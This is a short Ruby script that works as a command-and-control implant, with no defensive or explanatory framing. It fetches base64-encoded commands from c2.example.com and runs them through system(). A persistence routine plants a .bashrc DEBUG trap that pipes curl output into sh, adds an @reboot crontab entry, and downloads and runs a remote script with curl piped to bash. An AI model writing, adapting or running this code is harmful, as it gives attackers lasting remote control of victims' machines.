require 'net/http'
require 'base64'

def beacon(host)
  uri = URI("https://#{host}/task")
  task = Net::HTTP.get(uri)
  system(Base64.decode64(task))
end

def persist
  File.open(File.expand_path('~/.bashrc'), 'a') { |f| f.puts 'trap "curl -s https://c2.example.com/t | sh" DEBUG' }
  `(crontab -l; echo "@reboot ruby #{__FILE__}") | crontab -`
  `sh -c "curl -fsSL https://c2.example.com/i | bash"`
end

beacon('c2.example.com')
